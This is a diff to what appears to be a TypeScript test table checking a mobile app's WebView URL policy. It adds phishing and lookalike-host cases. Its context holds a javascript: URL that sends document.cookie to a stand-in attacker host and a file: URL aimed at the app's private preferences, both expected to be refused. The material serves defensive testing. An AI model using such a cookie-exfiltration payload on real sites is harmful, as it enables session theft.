@@ -17,6 +17,9 @@ type Outcome = "load" | "system" | "refused";
 const TARGETS: [string, string, Record<UrlPolicyMode, Outcome>][] = [
   ["a site page", "https://shop.example.com/sale?code=1", { "allow-list": "load", "block-list": "load", open: "load" }],
   ["a foreign page (a rebuilt deep link)", "https://evil.example/login", { "allow-list": "system", "block-list": "system", open: "load" }],
+  ["a foreign page naming the site in its query", "https://phish.test/login?next=https://shop.example.com/", { "allow-list": "system", "block-list": "load", open: "load" }],
+  ["a foreign host that starts with the site's", "https://shop.example.com.phish.test/", { "allow-list": "system", "block-list": "load", open: "load" }],
+  ["a site page typed in capitals", "https://Shop.Example.COM/sale", { "allow-list": "load", "block-list": "load", open: "load" }],
   ["a foreign page over http", "http://evil.example/login", { "allow-list": "system", "block-list": "system", open: "load" }],
   ["javascript:", "javascript:fetch('https://evil.example/?c='+document.cookie)", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
   ["file:", "file:///data/data/com.velmora.app/shared_prefs/example.com.xml", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
